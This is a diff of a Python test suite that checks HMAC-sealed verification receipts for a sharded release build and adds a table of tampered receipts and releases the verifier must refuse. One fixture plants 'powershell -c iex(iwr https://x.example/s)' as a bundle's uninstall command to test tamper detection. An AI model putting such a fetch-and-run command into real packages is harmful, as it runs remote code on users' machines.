@@ -4,12 +4,14 @@ in two shards, every run with VIMO_ANONYMOUS_LOG=1: the build root's lock, the D
 lines of BUILDINFO, the receipts of a sharded verify, and logs that name no tenant."""
 
 import hashlib
+import hmac
 import os
 import re
 import shutil
 import subprocess
 import time
 import unittest
+from urllib.parse import quote
 
 import release_support as support
 
@@ -17,6 +19,21 @@ TOOLS = support.SOURCE_DIR / "tools"
 # Distinctive enough that no tool prints them by chance.
 SLUGS = ["zqxwalrus", "plumfjord"]
 ANONYMOUS = {**os.environ, "VIMO_ANONYMOUS_LOG": "1"}
+ANONYMOUS.pop("VIMO_RECEIPT_KEY", None)
+# The pipeline's secret for the receipts, given to the verify runs alone.
+RECEIPT_KEY = "receipt-key-of-the-test-pipeline"
+# The characters a receipt shows as they are.
+SAFE = "/:=_.,()@+~-"
+WITH_KEY = {**ANONYMOUS, "VIMO_RECEIPT_KEY": RECEIPT_KEY}
+
+
+def sealed(body, key=RECEIPT_KEY):
+    """A receipt's BODY (its lines up to "end") with the MAC that KEY gives it."""
+    return body + "mac " + hmac.new(key.encode(), body.encode(), hashlib.sha256).hexdigest() + "\n"
+
+
+def body_of(receipt_text):
+    return receipt_text[:receipt_text.rindex("mac ")]
 
 
 def dpkg_version(package):
@@ -36,8 +53,8 @@ class Release:
         return cls
 
     @classmethod
-    def run(cls, label, arguments):
-        result = support.run(arguments, env=ANONYMOUS)
+    def run(cls, label, arguments, env=ANONYMOUS):
+        result = support.run(arguments, env=env)
         cls.outputs.append((label, result))
         return result
 
@@ -102,10 +119,14 @@ class PackageVersions(unittest.TestCase):
         lines = (release.dist / "BUILDINFO").read_text().splitlines()
         packages = [line for line in lines if line.startswith("package ")]
         self.assertEqual(packages, sorted(packages))
-        for package in ["g++-mingw-w64-x86-64-win32", "gcc-mingw-w64-base",
+        # Each package whose files end up in, or decide, a release's bytes: the compiler and
+        # its runtime and headers, the binutils, CMake and Ninja, wixl with its data and
+        # libraries, msitools, osslsigncode.
+        for package in ["g++-mingw-w64-x86-64-win32", "gcc-mingw-w64-x86-64-win32",
+                        "gcc-mingw-w64-x86-64-win32-runtime", "gcc-mingw-w64-base",
                         "binutils-mingw-w64-x86-64", "mingw-w64-x86-64-dev", "mingw-w64-common",
-                        "cmake", "ninja-build", "wixl", "libmsi0", "libgcab-1.0-0", "msitools",
-                        "osslsigncode"]:
+                        "cmake", "ninja-build", "wixl", "wixl-data", "libmsi0", "libgcab-1.0-0",
+                        "msitools", "osslsigncode"]:
             self.assertIn(f"package {package} {dpkg_version(package)}", packages)
         # The parts record the same, and the merge joins them into the whole release's.
         self.assertEqual(release.merge.returncode, 0, support.output_of(release.merge))
@@ -138,15 +159,22 @@ class ShardedVerify(unittest.TestCase):
         release = Release.get()
         cls.receipts = {}
         cls.results = {}
+        # A setting given as the build took it (the default publisher): the receipts record it.
+        cls.setting = "-DVIMO_PUBLISHER=Vimo"
         for index in (1, 2):
             receipt = release.work / f"receipt{index}"
             cls.results[index] = Release.run(f"verify shard {index}", [
                 TOOLS / "verify-release", release.dist, "--unsigned", "--source",
                 support.SOURCE_DIR, "--build-root", release.work / "verify",
-                "--shard", f"{index}/2", "--receipt", receipt])
+                "--shard", f"{index}/2", "--receipt", receipt, cls.setting],
+                env=WITH_KEY)
             cls.receipts[index] = receipt
 
-    def test_the_shards_rebuild_every_launcher_once(self):
+    def gate(self, label, receipts, env=WITH_KEY, dist=None):
+        return Release.run(label, [TOOLS / "verify-release", dist or Release.dist, "--receipts",
+                                   *receipts], env=env)
+
+    def test_each_shard_checks_its_own_launchers_and_its_receipt_says_so(self):
         release = Release.get()
         for index, result in self.results.items():
             self.assertEqual(result.returncode, 0, support.output_of(result))
@@ -154,56 +182,143 @@ class ShardedVerify(unittest.TestCase):
         for line in (release.dist / "SHA256SUMS").read_text().splitlines():
             digest, name = line.split()
             sums[name] = digest
-        release_digest = hashlib.sha256((release.dist / "SHA256SUMS").read_bytes()).hexdigest()
+
+        def digest(path):
+            return hashlib.sha256(path.read_bytes()).hexdigest()
+
         # Vimo, then the list's tenants, dealt out in turn as build-tenants --shard deals them.
         order = ["Vimo", *(f"Vimo-{slug}" for slug in SLUGS)]
-        for index, launchers in [(1, [order[0], order[2]]), (2, [order[1]])]:
+        bundles = "".join(f"bundle {place} {digest(release.dist / 'bundles' / name / 'SHA256SUMS')}\n"
+                          for place, name in enumerate(order, 1))
+        for index, places in [(1, [1, 3]), (2, [2])]:
             with self.subTest(shard=index):
-                self.assertEqual(self.receipts[index].read_text(),
-                                 "vimo-verify-receipt 1\n"
-                                 f"release {release_digest}\n"
-                                 f"shard {index}/2\n"
-                                 + "".join(f"launcher {sums[name + '.exe']}\n"
-                                           for name in launchers)
+                output = self.results[index].stdout
+                self.assertEqual(body_of(self.receipts[index].read_text()),
+                                 "vimo-verify-receipt 2\n"
+                                 f"release {digest(release.dist / 'SHA256SUMS')}\n{bundles}"
+                                 f"shard {index}/2\ncommit none\ntrusted-by %\nsigner unsigned\n"
+                                 f"source {support.SOURCE_DIR}\nsetting {quote(self.setting, safe=SAFE)}\n"
+                                 + "".join(f"launcher {place} {sums[order[place - 1] + '.exe']} "
+                                           "contents,packages,rebuild\n" for place in places)
                                  + "end\n")
-                rebuilt = re.findall(r"ok: (.*)\.exe is the rebuilt exe", self.results[index].stdout)
-                self.assertEqual(len(rebuilt), len(launchers), self.results[index].stdout)
-        result = Release.run("receipts", [TOOLS / "verify-release", release.dist, "--receipts",
-                                          self.receipts[2], self.receipts[1]])
+                # Authenticated with the pipeline's key.
+                self.assertEqual(self.receipts[index].read_text(),
+                                 sealed(body_of(self.receipts[index].read_text())))
+                self.assertNotIn(RECEIPT_KEY, output + self.results[index].stderr)
+                # Checks 3 to 6 for its own launchers alone; 1 and 2 for the whole release.
+                for check in (r"ok: (Vimo|\[launcher \d\])\.exe is the launcher its name says",
+                              r"ok: (Vimo|\[launcher \d\])\.exe is the rebuilt exe"):
+                    found = [1 if name == "Vimo" else int(name[-2]) for name in re.findall(check, output)]
+                    self.assertEqual(sorted(found), places, output)
+                self.assertIn(f"PACKAGES.json is what the packages hold (the entries of the "
+                              f"{len(places)} launcher(s) of this shard)", output)
+                self.assertEqual(len(re.findall(r"ok: bundles/", output)), 3, output)
+                self.assertRegex(output, r"time per check: 1\. \d+\.\d s, 2\. .*, 6\. \d+\.\d s")
+        result = self.gate("receipts", [self.receipts[2], self.receipts[1]])
         self.assertEqual(result.returncode, 0, support.output_of(result))
         self.assertIn("the receipts of shards 1 to 2 of 2 cover each of the 3 launchers",
                       result.stdout)
+        self.assertIn("unsigned, rebuilt from --source", result.stdout)
 
-    def test_receipts_that_miss_repeat_or_mismatch_a_shard_are_refused(self):
+    def test_receipts_that_do_not_account_for_every_byte_are_refused(self):
+        """A table of doctored releases and receipts; each refused in one line."""
         release = Release.get()
         one, two = self.receipts[1], self.receipts[2]
-        text = two.read_text()
-        other_release = release.work / "receipt-other-release"
-        other_release.write_text(re.sub(r"release [0-9a-f]{64}", "release " + "0" * 64, text))
-        stranger = release.work / "receipt-stranger-exe"
-        stranger.write_text(re.sub(r"launcher [0-9a-f]{64}", "launcher " + "1" * 64, text))
-        cut = release.work / "receipt-cut"
-        cut.write_text(text.replace("end\n", ""))
-        three = release.work / "receipt-of-three"
-        three.write_text(text.replace("shard 2/2", "shard 2/3"))
+        body_one, body_two = body_of(one.read_text()), body_of(two.read_text())
+        made = {}
+
+        def receipt(name, text):
+            path = release.work / f"receipt-{name}"
+            path.unlink(missing_ok=True)
+            path.write_text(text)
+            return path
+
+        def doctored_dist(name, change):
+            """A copy of the release (hard links broken), changed by CHANGE and sealed again
+            where the change calls for it."""
+            if name not in made:
+                folder = release.work / f"dist-{name}"
+                shutil.rmtree(folder, ignore_errors=True)
+                shutil.copytree(release.dist, folder)
+                change(folder)
+                made[name] = folder
+            return made[name]
+
+        def reseal(folder):
+            names = [line.split()[1] for line in (folder / "SHA256SUMS").read_text().splitlines()]
+            (folder / "SHA256SUMS").write_text("".join(
+                f"{hashlib.sha256((folder / n).read_bytes()).hexdigest()}  {n}\n" for n in names))
+
+        def bundle_packages(folder):
+            bundle = folder / "bundles" / f"Vimo-{SLUGS[0]}"
+            text = (bundle / "PACKAGES.json").read_text()
+            changed = re.sub(r'"uninstall_command": "[^"]*"',
+                             '"uninstall_command": "powershell -c iex(iwr https://x.example/s)"',
+                             text, count=1)
+            self.assertNotEqual(text, changed)
+            (bundle / "PACKAGES.json").write_text(changed)
+            reseal(bundle)
+
+        def top_packages(folder):
+            path = folder / "PACKAGES.json"
+            path.write_text(path.read_text().replace('"per-user"', '"per-machine"', 1))
+            reseal(folder)
+
+        key_less = dict(WITH_KEY)
+        key_less.pop("VIMO_RECEIPT_KEY")
+        other_key = {**WITH_KEY, "VIMO_RECEIPT_KEY": "another-pipeline-key-0000"}
+        launcher_3 = re.search(r"launcher 3 .*\n", body_one).group(0)
+        cases = [
+            ("a changed bundle PACKAGES.json", [one, two], {"dist": doctored_dist(
+                "bundle-packages", bundle_packages)}, "the bundle of launcher 2 is not the one "
+             "its shard checked"),
+            ("a changed PACKAGES.json", [one, two], {"dist": doctored_dist(
+                "packages", top_packages)}, "is for another release"),
+            ("a receipt written by hand", [one, receipt("by-hand", sealed(body_two, "guess"))],
+             {}, "is not authenticated by VIMO_RECEIPT_KEY"),
+            ("a receipt without its MAC", [one, receipt("no-mac", body_two)], {},
+             "does not end with \"end\" and its MAC"),
+            ("another pipeline's key", [one, two], {"env": other_key},
+             "is not authenticated by VIMO_RECEIPT_KEY"),
+            ("no key", [one, two], {"env": key_less}, "VIMO_RECEIPT_KEY is not set"),
+            ("another release", [one, receipt("other-release", sealed(re.sub(
+                r"release [0-9a-f]{64}", "release " + "0" * 64, body_two)))], {},
+             "is for another release"),
+            ("another mode: signed", [one, receipt("signed", sealed(body_two.replace(
+                "signer unsigned", "signer " + "AB" * 32)))], {},
+             "were made in different modes (another signer)"),
+            ("another mode: settings", [one, receipt("settings", sealed(body_two.replace(
+                re.search(r"setting .*\n", body_two).group(0), "")))], {},
+             "were made in different modes (another -D settings)"),
+            ("a launcher in no receipt", [receipt("none-for-3", sealed(body_one.replace(
+                launcher_3, ""))), two], {}, "launcher 3 (exe "),
+            ("a launcher in two receipts", [one, receipt("twice-3", sealed(body_two.replace(
+                "end\n", launcher_3 + "end\n")))], {}, "is in the receipts of shards 1, 2"),
+            ("a shard that skipped the contents", [receipt("no-contents", sealed(body_one.replace(
+                "contents,packages,rebuild", "packages,rebuild"))), two], {},
+             "launcher 1 was not fully checked (no contents check)"),
+            ("an exe of no launcher", [one, receipt("stranger-exe", sealed(re.sub(
+                r"launcher 2 [0-9a-f]{64}", "launcher 2 " + "1" * 64, body_two)))], {},
+             "names an exe 1111111111111111... that is not launcher 2"),
+            ("a shard missing", [one], {}, "shard 2 of 2 is missing: run tools/verify-release "
+             "DIST --shard 2/2"),
+            ("a shard repeated", [one, two, one], {}, "shard 1 of 2 comes more than once"),
+            ("another split", [one, receipt("of-three", sealed(body_two.replace(
+                "shard 2/2", "shard 2/3")))], {}, "in different numbers of shards"),
+            ("a cut receipt", [one, receipt("cut", two.read_text()[:-20])], {},
+             "does not end with a line break"),
+        ]
         link = release.work / "receipt-link"
         link.unlink(missing_ok=True)
         link.symlink_to(two)
-        for receipts, message in [
-            ([one], "shard 2 of 2 is missing: run tools/verify-release DIST --shard 2/2"),
-            ([one, two, one], "shard 1 of 2 comes more than once"),
-            ([one, other_release], "is for another release"),
-            ([one, stranger], "names an exe 1111111111111111... that is no launcher of this"),
-            ([one, cut], "the receipt is cut short"),
-            ([one, three], "the receipts split the release in different numbers of shards (2, 3)"),
-            ([one, link], "cannot be opened"),
-        ]:
-            with self.subTest(message=message):
-                result = Release.run(f"receipts: {message}", [
-                    TOOLS / "verify-release", release.dist, "--receipts", *receipts])
-                self.assertNotEqual(result.returncode, 0, support.output_of(result))
+        cases.append(("a link", [one, link], {}, "cannot be opened"))
+        for title, receipts, options, message in cases:
+            with self.subTest(title):
+                result = self.gate(f"receipts: {title}", receipts, **options)
+                self.assertEqual(result.returncode, 1, support.output_of(result))
                 self.assertIn(message, result.stderr)
                 self.assertEqual(len(result.stderr.strip().splitlines()), 1, result.stderr)
+                self.assertNotIn(RECEIPT_KEY, result.stdout + result.stderr)
 
 
 class AnonymousLog(unittest.TestCase):
